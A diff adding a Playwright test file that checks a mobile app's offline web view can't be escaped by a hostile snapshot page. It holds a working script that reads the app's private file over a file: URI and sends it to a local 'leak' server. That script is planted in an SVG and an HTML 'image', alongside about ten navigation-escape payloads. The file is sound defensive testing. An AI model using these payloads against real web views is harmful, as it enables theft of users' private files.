@@ -1,0 +1,244 @@
+/**
+ * The offline view in real Chromium, wired as the app wires it: the home
+ * screen builds the snapshot with the real pipeline (real HTTP, files and
+ * SQLite), shows it when connectivity is lost, and the view asks the
+ * screen's own URL-loading decision about every navigation. A hostile
+ * offline page tries every way out it has; a site on 127.0.0.1 records
+ * every request that reaches it, and the app keeps a private file the page
+ * must not read.
+ */
+import { mkdtemp, rm, writeFile } from 'node:fs/promises';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+
+import type { Browser, BrowserContext } from 'playwright-core';
+
+import { fileUri } from '../../src/Utils/file_uri';
+import { _HomeState, type HomePlatform } from '../../src/View/home/home_state';
+import { launchChromium, newPhoneContext } from '../chromium/browser';
+import { ChromiumWebViewController } from '../chromium/web_view';
+import { makePng } from '../demo_service/png';
+import { createNodeSnapshotServices, nodeHomePlatform, type NodeSnapshotServices } from '../node';
+import { FONT } from './fidelity_site';
+import { FakeWebViewController, RecordingDialer, RecordingLauncher, RecordingToast, TestSite, waitUntil } from '../testing';
+
+const NEEDS_CONNECTION = 'این صفحه به اتصال اینترنت نیاز دارد.';
+
+let browser: Browser;
+let service: TestSite;
+let outside: TestSite;
+
+beforeAll(async () => {
+  [service, outside] = await Promise.all([TestSite.start(), TestSite.start()]);
+  browser = await launchChromium();
+});
+
+afterAll(async () => {
+  await browser?.close();
+  await Promise.all([service?.close(), outside?.close()]);
+});
+
+/** What reads the app's private file and sends it out, from wherever it gets to run. */
+const stealScript = (privateFile: string, name: string) => `
+  var request = new XMLHttpRequest();
+  request.open('GET', ${JSON.stringify(fileUri(privateFile))}, false);
+  request.send();
+  fetch(${JSON.stringify(outside.url(`/leak/${name}?d=`))} + encodeURIComponent(request.responseText), { mode: 'no-cors' });`;
+
+/** The service's offline page: its own resources, two hostile "images", a tel: link, and `attack` run at the end. */
+function offlinePage(attack: string, head = ''): string {
+  const url = (path: string) => service.url(path);
+  return `<!doctype html><html><head><meta charset="utf-8">${head}
+<link rel="stylesheet" href="${url('/res/site.css')}">
+<script src="${url('/res/app.js')}"></script>
+</head><body><h1 id="title">آفلاین</h1>
+<img id="logo" src="${url('/res/logo.png')}">
+<img id="badge" src="${url('/res/badge.svg')}">
+<img id="pixel" src="${url('/res/pixel.html')}">
+<a id="call" href="tel:+98%20912">call us</a>
+<script>${attack}</script>
+</body></html>`;
+}
+
+interface Screen {
+  state: _HomeState;
+  view: ChromiumWebViewController;
+  toast: RecordingToast;
+  dialer: RecordingDialer;
+  snapshotUri: string;
+}
+
+describe('the offline view shows its snapshot and nothing else', () => {
+  let context: BrowserContext;
+  let documentsDir: string;
+  let privateFile: string;
+  let services: NodeSnapshotServices;
+
+  beforeEach(async () => {
+    documentsDir = await mkdtemp(join(tmpdir(), 'offline-view-'));
+    privateFile = join(documentsDir, 'preferences.db');
+    await writeFile(privateFile, 'PRIVATE');
+    services = createNodeSnapshotServices({ documentsDir });
+    context = await newPhoneContext(browser);
+    service
+      .set('/res/site.css', {
+        headers: { 'content-type': 'text/css' },
+        body: `@font-face { font-family: Snap; src: url(font.woff2) format('woff2'); }
+h1 { font-family: Snap; color: rgb(1, 2, 3); }`,
+      })
+      .set('/res/font.woff2', { headers: { 'content-type': 'font/woff2' }, body: FONT })
+      .set('/res/logo.png', { headers: { 'content-type': 'image/png' }, body: makePng(64, 48, [255, 0, 0]) })
+      .set('/res/app.js', { headers: { 'content-type': 'text/javascript' }, body: "document.documentElement.setAttribute('data-script', 'ran');" })
+      // Inert as an image; a document with a script as a page of its own.
+      .set('/res/badge.svg', {
+        headers: { 'content-type': 'image/svg+xml' },
+        body: `<svg xmlns="http://www.w3.org/2000/svg" width="8" height="8"><rect width="8" height="8" fill="blue"/><script>${stealScript(privateFile, 'svg')}</script></svg>`,
+      })
+      // An "image" that answers with a page.
+      .set('/res/pixel.html', {
+        headers: { 'content-type': 'text/html' },
+        body: `<!doctype html><script>${stealScript(privateFile, 'html')}</script>`,
+      });
+  });
+
+  afterEach(async () => {
+    await context.close();
+    await services.close();
+    await rm(documentsDir, { recursive: true, force: true });
+  });
+
+  /**
+   * The home screen with its offline view; `decide` false wires the view
+   * without a decision, as it was before it had one, to show what each
+   * attack does when nothing stops it.
+   */
+  async function openScreen(decide = true): Promise<Screen> {
+    const toast = new RecordingToast();
+    const dialer = new RecordingDialer();
+    const platform: HomePlatform = {
+      ...nodeHomePlatform(services, { serviceOrigin: service.origin }),
+      showToast: (text, at) => toast.show(text, at),
+      launchDialer: (number) => dialer.launch(number),
+      launcher: new RecordingLauncher(),
+    };
+    const state = new _HomeState(platform, () => undefined);
+    await state._initOfflinePath();
+    const view = await ChromiumWebViewController.open(context, {
+      trustedOrigin: service.origin,
+      log: { print: () => undefined },
+      onConsoleMessage: () => undefined,
+      ...(decide ? { shouldOverrideUrlLoading: (url: string) => state.shouldOverrideOfflineUrlLoading(url) } : {}),
+    });
+    state.onLiveViewCreated(new FakeWebViewController([service.url('/u/home')]));
+    state.offlineWebViewController = view;
+    return { state, view, toast, dialer, snapshotUri: fileUri(state.offlineFilePath!) };
+  }
+
+  /**
+   * Stores the snapshot of `page` with the screen's own download, then loses
+   * connectivity: the snapshot shows. Unless the page is not to `stay`, waits
+   * for it to have loaded. Returns the count of the service's requests then.
+   */
+  async function showOffline(screen: Screen, page: string, stays = true): Promise<number> {
+    service.set('/u/offline', { headers: { 'content-type': 'text/html; charset=utf-8' }, body: page });
+    const outcome = await screen.state.downloadPage();
+    expect(outcome).toMatchObject({ kind: 'stored' });
+    const requestsBefore = service.requests.length;
+    screen.state.onConnectivityChanged(['none']);
+    await waitUntil(() => !screen.state.isOnline, 'the screen to show the offline view');
+    if (!stays) return requestsBefore;
+    await waitUntil(
+      async () => screen.view.page.url() === screen.snapshotUri && (await screen.view.page.evaluate('document.readyState').catch(() => '')) === 'complete',
+      'the snapshot to load',
+    );
+    return requestsBefore;
+  }
+
+  const leaks = () => outside.requests.filter((request) => request.path.startsWith('/leak/'));
+
+  test("its own images, styles, fonts and scripts load; a tel: link goes to the dialer; a web link stays, with a notice", async () => {
+    const screen = await openScreen();
+    await showOffline(screen, offlinePage(`document.body.insertAdjacentHTML('beforeend', '<a id="web" href="${outside.url('/leak/web')}">web</a>');`));
+    const { view } = screen;
+    expect(await view.getUrl()).toBe(screen.snapshotUri);
+    expect(
+      await view.page.evaluate(`document.fonts.ready.then(() => {
+        const logo = document.getElementById('logo');
+        const badge = document.getElementById('badge');
+        return {
+          script: document.documentElement.getAttribute('data-script'),
+          logo: [logo.complete, logo.naturalWidth, logo.src.startsWith('file:')],
+          badge: [badge.complete, badge.naturalWidth, badge.src.startsWith('file:')],
+          style: getComputedStyle(document.getElementById('title')).color,
+          font: document.fonts.check('16px Snap'),
+        };
+      })`),
+    ).toEqual({ script: 'ran', logo: [true, 64, true], badge: [true, 8, true], style: 'rgb(1, 2, 3)', font: true });
+
+    await view.page.click('#call');
+    await waitUntil(() => screen.dialer.numbers.length > 0, 'the dialer');
+    expect(screen.dialer.numbers).toEqual(['+98%20912']);
+
+    await view.page.click('#web');
+    await waitUntil(() => screen.toast.shown.length > 0, 'the notice');
+    expect(screen.toast.shown.map((shown) => shown.text)).toEqual([NEEDS_CONNECTION]);
+    expect(await view.getUrl()).toBe(screen.snapshotUri);
+    expect(leaks()).toEqual([]);
+  });
+
+  // The table is made before the sites start: OUT stands for the outside site's origin.
+  const OUT = '@outside@';
+  const leak = (name: string) => `${OUT}/leak/${name}?d=' + encodeURIComponent(document.title)`;
+  const click = (attributes: string) =>
+    `var a = document.createElement('a'); ${attributes} document.body.appendChild(a); a.click();`;
+
+  // Each way a page's script (or its markup) can start a main-frame navigation.
+  // The copies read the app's file when nothing stops them; the rest send what the page chose.
+  test.each<[string, string, string?]>([
+    ['the cached SVG copy, as a page of its own', "location.href = document.getElementById('badge').src;"],
+    ['the HTML answer to an image, as a page of its own', "location.href = document.getElementById('pixel').src;"],
+    ['location.href', `location.href = '${leak('href')};`],
+    ['location.replace', `location.replace('${leak('replace')});`],
+    ["a script's a.click()", click(`a.href = '${leak('click')};`)],
+    ['a static meta refresh', '', `<meta http-equiv="refresh" content="0; url=${OUT}/leak/meta">`],
+    [
+      'a meta refresh added by script',
+      `var m = document.createElement('meta'); m.httpEquiv = 'refresh'; m.content = '0; url=${OUT}/leak/script-meta'; document.head.appendChild(m);`,
+    ],
+    [
+      'an injected <base href> and a relative link',
+      `var b = document.createElement('base'); b.href = '${OUT}/leak/'; document.head.appendChild(b); ${click("a.href = 'base?d=1';")}`,
+    ],
+    ['window.open', `window.open('${leak('open')});`],
+    ['a target=_blank link', click(`a.target = '_blank'; a.href = '${leak('blank')};`)],
+  ])('%s: cancelled by the decision, reaches no server and reads no app file', async (_, attack, head = '') => {
+    const page = offlinePage(attack, head).replaceAll(OUT, outside.origin);
+
+    // Without a decision, the attack is a real one: something reaches the outside.
+    const open = await openScreen(false);
+    await showOffline(open, page, false);
+    await waitUntil(() => leaks().length > 0, 'the attack to reach the outside site', 15_000);
+    await open.view.page.close();
+    const without = leaks().map((request) => decodeURIComponent(request.path));
+    outside.requests.length = 0;
+
+    const screen = await openScreen();
+    const before = await showOffline(screen, page);
+    // The navigation was asked about and cancelled: nothing of it can leave after that.
+    await waitUntil(
+      () => screen.view.navigations.some((navigation) => navigation.url !== screen.snapshotUri && navigation.decision === 'cancel'),
+      'the decision to cancel the navigation',
+    );
+    expect({
+      url: await screen.view.getUrl(),
+      leaks: leaks(),
+      serviceRequests: service.requests.slice(before),
+      allowed: screen.view.navigations.filter((navigation) => navigation.decision === 'allow'),
+    }).toEqual({ url: screen.snapshotUri, leaks: [], serviceRequests: [], allowed: [] });
+    // What the same page did without the decision: the copy of an SVG read the app's file.
+    if (attack.includes("'badge'")) expect(without).toContainEqual(expect.stringContaining('PRIVATE'));
+    // A web address is a link the user may have meant: it says why nothing happens.
+    const web = !attack.includes("'badge'") && !attack.includes("'pixel'");
+    expect(screen.toast.shown.map((shown) => shown.text)).toEqual(web ? [NEEDS_CONNECTION] : []);
+  });
+});
